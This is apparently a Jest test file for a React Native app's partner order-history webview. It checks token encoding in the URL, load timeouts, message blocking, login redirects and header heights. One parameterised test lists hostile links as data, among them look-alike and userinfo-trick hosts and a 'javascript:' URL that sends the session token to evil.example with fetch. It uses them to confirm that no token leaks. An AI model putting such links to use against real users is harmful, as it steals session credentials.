import { act, fireEvent, render, screen } from '@testing-library/react-native';
import { Dimensions } from 'react-native';
import { Provider } from 'react-redux';

import { FOOD_PARTNER_PAGES } from '../../../sandbox/handlers/foodPartnerSite';
import { asset } from '../../../sandbox/hosts';
import { fakeAnalytics } from '../../platform/analytics/fake';
import { fakeDevice } from '../../platform/device/fake';
import { PAGE_LOAD_GIVE_UP_MS } from '../../platform/webview';
import { fakeWebView } from '../../platform/webview/fake';
import { createAppStore, type AppStore } from '../../store';
import { setUserData } from '../../store/actions';
import { verticalScale } from '../../theme';
import { NomlyMasterHistoryPage, HISTORY_NOT_SHOWN_TEXT } from './NomlyMasterHistoryPage';
import { NomlyMasterWebView } from './NomlyMasterWebView';

const PARTNER = 'http://127.0.0.1:4016';

type Action = { type: string; payload?: { name?: string; params?: unknown } };

function fakeNav() {
  const actions: Action[] = [];
  return {
    actions,
    opened: () => actions.map((a) => a.payload?.name ?? a.type),
    getState: () => ({ key: 'stack', routeNames: ['NomlyMasterHistoryPage', 'Login'] }),
    getParent: () => undefined,
    dispatch: (action: Action) => actions.push(action),
  };
}

function member(token = 'sess/1&x=2', memberId = 'M 42'): AppStore {
  const store = createAppStore();
  store.dispatch(
    setUserData('jwt-1', {
      jwt_info: { data: { session_token: token, member_id: memberId } },
      member_info: {},
    }),
  );
  return store;
}

async function openPage(link: unknown, store: AppStore = member(), nav = fakeNav()) {
  await render(
    <Provider store={store}>
      <NomlyMasterHistoryPage
        navigation={nav as never}
        route={{ key: 'h', name: 'NomlyMasterHistoryPage', params: { link } }}
      />
    </Provider>,
  );
  return nav;
}

const history = () => fakeWebView.view('nomly-master-history');

afterEach(() => jest.restoreAllMocks());

describe('NomlyMasterHistoryPage', () => {
  it("loads the partner's history page with the token and member id encoded into it", async () => {
    await openPage(FOOD_PARTNER_PAGES.history);
    expect(screen.getByText('NOMLY MASTER')).toBeTruthy();
    expect(history().url).toBe(
      `${PARTNER}/history?session_token=sess%2F1%26x%3D2&member_id=M%2042`,
    );
    expect(fakeAnalytics.eventNames()).toContain('NomlyMaster_historyPage');
    expect(screen.getByTestId('nomly-master-history-loading')).toBeTruthy();
    await act(async () => fakeWebView.fireLoadEnd());
    expect(screen.queryByTestId('nomly-master-history-loading')).toBeNull();
  });

  it('a history page that never ends its load is uncovered after the give-up time', async () => {
    jest.useFakeTimers();
    try {
      await openPage(FOOD_PARTNER_PAGES.history);
      await act(async () => jest.advanceTimersByTime(PAGE_LOAD_GIVE_UP_MS));
      expect(screen.queryByTestId('nomly-master-history-loading')).toBeNull();
    } finally {
      jest.useRealTimers();
    }
  });

  it('takes no messages from the page', async () => {
    await openPage(FOOD_PARTNER_PAGES.history);
    expect(history().allowedOrigins).toEqual([]);
    expect(fakeWebView.deliver('{"fn":"get_session_token"}')).toBe(false);
    expect(history().posted).toEqual([]);
  });

  it.each([
    ['another origin of the sandbox', asset('history?t={{SESSION_TOKEN}}&m={{MEMBER_ID}}')],
    ['an outside host', 'https://orders.example/h?t={{SESSION_TOKEN}}'],
    ['a look-alike host', 'http://127.0.0.1:4016.evil.example/h?t={{SESSION_TOKEN}}'],
    ['a user name before another host', 'http://127.0.0.1:4016@evil.example/?t={{SESSION_TOKEN}}'],
    ['a script address', 'javascript:fetch("//evil.example/?{{SESSION_TOKEN}}")'],
    ['an empty address', ''],
  ])('%s gets no token: nothing loads and a notice shows', async (_, link) => {
    await openPage(link);
    expect(fakeWebView.views).toEqual([]);
    expect(screen.getByText(HISTORY_NOT_SHOWN_TEXT)).toBeTruthy();
  });

  it('sends a visitor to sign in and draws only the header', async () => {
    const nav = await openPage(FOOD_PARTNER_PAGES.history, createAppStore());
    expect(nav.opened()).toEqual(['Login']);
    expect(fakeWebView.views).toEqual([]);
    expect(screen.queryByText(HISTORY_NOT_SHOWN_TEXT)).toBeNull();
    expect(screen.getByText('NOMLY MASTER')).toBeTruthy();
    expect(fakeAnalytics.eventNames()).not.toContain('NomlyMaster_historyPage');
  });

  it('the cross goes back', async () => {
    const nav = await openPage(FOOD_PARTNER_PAGES.history);
    await fireEvent.press(screen.getByRole('button', { name: 'Close' }));
    expect(nav.opened()).toEqual(['GO_BACK']);
  });
});

describe('the partner views’ header heights', () => {
  // [platform, model, window height, ordering view, history page] in design units
  it.each([
    ['android', 'Pixel 7', 800, 55.75, 55.75],
    ['ios', 'iPhone 15', 852, 63.75, 63.75],
    ['ios', 'iPhone XR', 812, 93.75, 63.75],
  ] as const)('%s %s, window %d: %d and %d', async (os, model, height, ordering, historyUnits) => {
    fakeDevice.set({ osName: os, modelName: model });
    jest.spyOn(Dimensions, 'get').mockReturnValue({ width: 375, height, scale: 3, fontScale: 1 });
    const store = member();
    const route = { key: 'w', name: 'x', params: { link: FOOD_PARTNER_PAGES.delivery } };
    const first = await render(
      <Provider store={store}>
        <NomlyMasterWebView navigation={fakeNav() as never} route={route} />
      </Provider>,
    );
    expect(screen.getByTestId('food-web-header')).toHaveStyle({ height: verticalScale(ordering) });
    await first.unmount();
    await openPage(FOOD_PARTNER_PAGES.history, store);
    expect(screen.getByTestId('food-web-header')).toHaveStyle({
      height: verticalScale(historyUnits),
    });
  });
});
